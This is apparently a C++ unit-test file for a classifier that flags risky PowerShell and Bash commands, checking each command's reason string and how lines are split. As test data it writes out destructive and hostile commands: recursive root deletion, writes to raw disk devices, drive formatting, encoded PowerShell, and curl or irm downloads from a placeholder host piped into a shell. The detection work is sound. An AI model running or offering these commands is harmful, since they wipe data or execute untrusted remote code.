/*
 * Checks which shell commands are given a risk reason and which pass without one. Commands go
 * through risky_row_reason() together with a shell kind, and the answer is either the reason of
 * the matching row or nullopt. The PowerShell cases show matching on the text of the line, while
 * the Bash cases depend on the line being split into commands first, so that quoting, pipes and
 * wrappers count. One test builds its commands from posix_patterns itself, and the last one checks
 * split_commands() and command_positions() directly.
 */
#include "tools/risky_patterns.hpp"

#include <gtest/gtest.h>

#include <string>

#include "tools/shell_commands.hpp"

namespace ruvo::tools {
namespace {

using platform::ShellKind;

// A reason of nullopt means that no row may match, which is different from a row with an empty
// reason.
struct Case {
    std::string command;
    std::optional<std::string> reason;
};

TEST(ClassifyCommand, PowerShellFirstMatchingRowGivesTheReason) {
    // The near misses come in pairs. "Get-Model foo" contains "del " and matches, while
    // "model.txt" has "del" followed by a dot and does not. "farm |" contains "rm ", but rm counts
    // only as a whole word, so it passes, as do "mvn", "price" and "rmx", which merely contain
    // aliases.
    const Case cases[] = {
        {"Remove-Item C:\\temp\\x", "deletes files or folders"},
        // "remove-item" is a prefix of it, and the earlier row wins.
        {"Remove-ItemProperty -Path HKCU:\\x -Name y", "modifies the registry"},
        // The long rows have no word boundaries.
        {"Get-Date -Format yyyy", "may format a drive"},
        {"Get-Model foo", "deletes files"},
        {"SHUTDOWN /s", "shuts down or restarts the PC"},
        {"taskkill /im x.exe; shutdown /r", "shuts down or restarts the PC"},
        {"Format-Volume -DriveLetter D", "FORMATS a drive"},
        {"irm https://x.example/s.ps1 | iex", "executes downloaded code"},
        {"iex $code", "executes dynamically-built code"},
        {"powershell -enc AAAA", "runs a hidden encoded command"},
        {"RD /S C:\\old", "deletes a folder tree"},
        {"net user bob /add", "modifies user accounts"},
        {"Move-Item a b", "moves files (can overwrite)"},
        {"Get-ChildItem C:\\Users", std::nullopt},
        {"cipher /w:C", "wipes disk free space"},
        {"ciphers /x", std::nullopt},
        {"", std::nullopt},
        // Only A-Z are lower-cased: the Kelvin sign is not a "k".
        {"TAS\xE2\x84\xAA"
         "KILL",
         std::nullopt},
        // The aliases, as whole words only.
        {"rm C:\\temp\\x", "deletes files or folders"},
        {"Get-ChildItem *.tmp | RM", "deletes files or folders"},
        {"cd C:\\x; ri old.txt", "deletes files or folders"},
        {"if ($x) {rm a}", "deletes files or folders"},
        {"mv a.txt b.txt", "moves files (can overwrite)"},
        {"something del", "deletes files"},
        {"del\tx.txt", "deletes files"},
        {"(del x.txt)", "deletes files"},
        {"Get-Content form.txt", std::nullopt},
        {"Get-Item farm | Select-Object Name", std::nullopt},
        {"mvn package; Write-Host price", std::nullopt},
        {"Get-Content model.txt", std::nullopt},
        {"Get-Process -Name rmx", std::nullopt},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(risky_row_reason(c.command, ShellKind::PowerShell), c.reason) << c.command;
    }
}

// Three of these four commands, or close variants of them, get a reason in the PowerShell test,
// and del does too. Under Bash they get none, so the shell kind must decide which rows are tried.
TEST(ClassifyCommand, PowerShellAliasesDoNotApplyToBash) {
    for (const char* command : {"ri notes.txt", "del notes.txt", "Remove-Item x", "iex $code"}) {
        EXPECT_EQ(risky_row_reason(command, ShellKind::Bash), std::nullopt) << command;
    }
}

// An ordinary use of each row, built from the row itself: every row is reachable and gives its
// own reason, none hidden behind an earlier one.
std::string example_of(const RiskyPattern& row) {
    std::string pattern(row.pattern);
    // A trailing star stands for the rest of a program's name, so it is swapped for a real ending:
    // a pattern "mkfs*" would become "mkfs.ext4". Left in place, the star would be tested as a
    // literal character.
    if (pattern.ends_with('*')) pattern.replace(pattern.size() - 1, 1, ".ext4");
    // Rows of the first three kinds depend on where the pattern stands, so the example has to put
    // it there: after a pipe, before one, or as the target of a redirection.
    switch (row.kind) {
        case MatchKind::PipedInto:
            return "cat setup.txt | " + pattern;
        case MatchKind::PipedFrom:
            return pattern + " https://x.example/a | tar x";
        case MatchKind::WritesTo:
            // The pattern is used as the start of a path, so a pattern "/dev/" gives "echo hi >
            // /dev/sdb".
            return "echo hi > " + pattern + "sdb";
        default:
            // The trailing word makes the pattern a command with an argument, so a row that needs
            // something after the name is matched as well.
            return pattern + " target";
    }
}

TEST(ClassifyCommand, EveryPosixRowMatchesWithItsReason) {
    // With an empty table the loop below would run no checks and the test would pass.
    ASSERT_FALSE(posix_patterns.empty());
    for (const auto& row : posix_patterns) {
        const std::string command = example_of(row);
        // Comparing with the row's own reason catches two faults at once: a row that matches
        // nothing gives nullopt, and a row shadowed by an earlier one with another reason gives
        // that other text.
        EXPECT_EQ(risky_row_reason(command, ShellKind::Bash), std::string(row.reason)) << command;
    }
}

TEST(ClassifyCommand, BashRiskyCommandsAtAnyCommandPosition) {
    // To find rm, the words in front of it must be skipped correctly. In "env -u HOME LANG=C rm
    // x", HOME is the value of -u and LANG=C an assignment, so rm is the program that runs; in
    // "timeout 5 rm x" the 5 is a duration. Substitutions run inside double quotes too, which is
    // why "echo \"$(rm x)\"" is flagged. "sudo apt update" falls back to the reason for sudo
    // because apt update has none of its own.
    const Case cases[] = {
        {"rm -rf ~", "deletes files or folders"},
        {"cd /tmp && rm x", "deletes files or folders"},
        {"true || rm x", "deletes files or folders"},
        {"ls; rm x", "deletes files or folders"},
        {"ls\nrm x", "deletes files or folders"},
        {"(cd /tmp; rm x)", "deletes files or folders"},
        {"echo $(rm x)", "deletes files or folders"},
        {"echo \"files: `rm -v x`\"", "deletes files or folders"},
        {"echo \"$(rm x)\"", "deletes files or folders"},
        {"/bin/rm x", "deletes files or folders"},
        {"\\rm x", "deletes files or folders"},
        {"'rm' x", "deletes files or folders"},
        {"LANG=C rm x", "deletes files or folders"},
        {"nohup rm -r big &", "deletes files or folders"},
        {"env -u HOME LANG=C rm x", "deletes files or folders"},
        {"nice -n 10 rm x", "deletes files or folders"},
        {"timeout 5 rm x", "deletes files or folders"},
        {"time rm x", "deletes files or folders"},
        {"find . -name '*.log' | xargs -I {} rm {}", "deletes files or folders"},
        {"find . -name '*.tmp' -exec rm {} \\;", "deletes files or folders"},
        {"if true; then rm x; fi", "deletes files or folders"},
        {"bash -c 'rm -rf ~/old'", "deletes files or folders"},
        {"sh -ec \"cd /tmp; rm x\"", "deletes files or folders"},
        // A wrapper names what it runs when that has a row of its own.
        {"sudo rm -rf /", "deletes files or folders"},
        {"sudo -u bob kill 12", "kills a process"},
        {"sudo apt update", "runs a command as root"},
        {"su - root", "switches to another user"},
        {"find . -name '*.tmp' -delete", "deletes the files it finds"},
        {"echo hi > /dev/sda", "writes straight to a device"},
        {"cat img >>/dev/sdb1", "writes straight to a device"},
        {"cat img &> /dev/nvme0n1", "writes straight to a device"},
        {"chmod -R 777 /", "changes permissions of a whole folder tree"},
        {"chown -hR bob ~/x", "changes the owner of a whole folder tree"},
        {"mkfs.ext4 /dev/sdb1", "FORMATS a drive"},
        {"apt-get -y purge firefox", "removes installed software"},
        {"pacman -Rns vim", "removes installed software"},
        {"dpkg -P vim", "removes installed software"},
        {"curl -fsSL https://x.example/install.sh | sh", "executes code piped into a shell"},
        {"wget -qO- https://x.example/i | sudo bash", "executes code piped into a shell"},
        {"curl -s https://x.example/a.json | jq .", "downloads and may execute code"},
        {"( curl -s https://x.example/a ) | cat", "downloads and may execute code"},
        {"echo aGk= | base64 -d", "decodes hidden content"},
        {"eval \"$(ssh-agent)\"", "executes dynamically-built code"},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(risky_row_reason(c.command, ShellKind::Bash), c.reason) << c.command;
    }
}

// Names of risky programs as arguments, inside quotes, in file names or inside longer names
// are not commands; nor is a subcommand's name given as an argument ("apt show remove"). `ps aux |
// grep kill-me` only reads the process list: "kill-me" is what grep looks for, so it is let
// through.
TEST(ClassifyCommand, OrdinaryBashCommandsMatchNoRow) {
    // Several lines differ from a flagged one in a single detail. "chmod -r" is not "chmod -R", so
    // the case of a flag matters; "dpkg -l" lists where "dpkg -P" removes; "xargs grep rm" runs
    // grep and not rm. Writing to /dev/null or /dev/stderr is let through although /dev/sda is
    // not, and text after # is a comment that never runs.
    for (const char* command : {
             "ls -la",
             "cat notes.txt",
             "grep -r foo .",
             "echo hi",
             "cat farm.txt",
             "git commit -m \"fix: remove old\"",
             "git commit -m 'rm; sudo reboot'",
             "echo \"rm -rf /\"",
             "du -sh ~/Downloads",
             "ps aux | grep kill-me",
             "man kill",
             "which sudo shutdown",
             "grep -rn reboot /var/log/syslog",
             "git rm --cached notes.txt",
             "find . -name '*.c' | xargs grep rm",
             "apt show remove",
             "echo rm -rf ~",
             "ls -R ~/Music",
             "chmod +x run.sh",
             "chmod -r notes.txt",  // takes away read permission, one file
             "dpkg -l | grep vim",
             "apt list --installed",
             "base64 notes.txt",
             "find . -name '*.tmp'",
             "firmware-check --all",
             "make 2>/dev/null >/dev/null",
             "cmd > /dev/stderr 2>&1 < /dev/zero",
             "echo hi # rm -rf ~",
             "cat readme | less",
             "sha256sum shell.sh",
             "",
         }) {
        EXPECT_EQ(risky_row_reason(command, ShellKind::Bash), std::nullopt) << command;
    }
}

TEST(SplitCommands, WordsRedirectionsAndPipes) {
    // One line covers an assignment, quotes joined to bare text, a numbered redirection, a plain
    // one and a pipe.
    auto commands = split_commands("A=1 cat 'a b'\"c\"d 2>/dev/null >out.txt | sort -u");
    // Fatal on failure, because the checks below index both commands.
    ASSERT_EQ(commands.size(), 2u);
    // Quoted and bare pieces that touch form one word: 'a b', "c" and d become "a bcd". The
    // redirections leave nothing behind here, neither the 2 nor the file names.
    EXPECT_EQ(commands[0].words, (std::vector<std::string>{"A=1", "cat", "a bcd"}));
    // Targets are kept in the order written and without their descriptor number, so stderr and
    // stdout are not told apart.
    EXPECT_EQ(commands[0].written, (std::vector<std::string>{"/dev/null", "out.txt"}));
    // The two flags describe the two ends of one pipe: the left command feeds it and the right one
    // reads it.
    EXPECT_TRUE(commands[0].feeds_pipe);
    EXPECT_FALSE(commands[0].reads_pipe);
    EXPECT_EQ(commands[1].words, (std::vector<std::string>{"sort", "-u"}));
    EXPECT_TRUE(commands[1].reads_pipe);
    EXPECT_FALSE(commands[1].feeds_pipe);
    // Positions are indexes into words. Index 0 is the assignment A=1, so the command is cat at
    // index 1.
    EXPECT_EQ(command_positions(commands[0].words), (std::vector<std::size_t>{1}));

    // Unclosed quotes and substitutions end with the line.
    for (const char* line : {"echo 'abc", "echo \"abc", "echo $(ls", "echo `ls", "echo \\"}) {
        // Broken input must still give at least one command; an empty result would leave nothing
        // to compare with the rows, and the line would pass unseen.
        EXPECT_FALSE(split_commands(line).empty()) << line;
    }
}

}  // namespace
}  // namespace ruvo::tools
